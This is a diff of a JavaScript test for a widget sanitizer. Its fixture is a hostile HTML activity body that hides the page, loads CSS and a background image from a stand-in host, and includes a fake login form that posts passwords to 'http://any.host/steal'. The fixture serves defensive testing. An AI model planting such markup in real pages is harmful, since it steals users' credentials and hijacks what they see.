@@ -159,7 +159,7 @@ describe('widget.sanitize', () => {
 describe('a hostile activity body', () => {
   const HOSTILE =
     '<style>body{display:none}</style><link rel="stylesheet" href="http://any.host/x.css">' +
-    '<p style="color:#c0392b;font-size:15px">春日寻樱<b>报名开始</b></p>' +
+    '<p style="color:#c0392b;font-size:15px;background-image:url(http://any.host/bg.png)">春日寻樱<b>报名开始</b></p>' +
     '<form action="http://any.host/steal" method="post"><p>登录后参加</p><input name="password" type="password" placeholder="密码">' +
     '<button>提交</button></form>' +
     '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:10000;background:#fff">活动已结束</div>' +
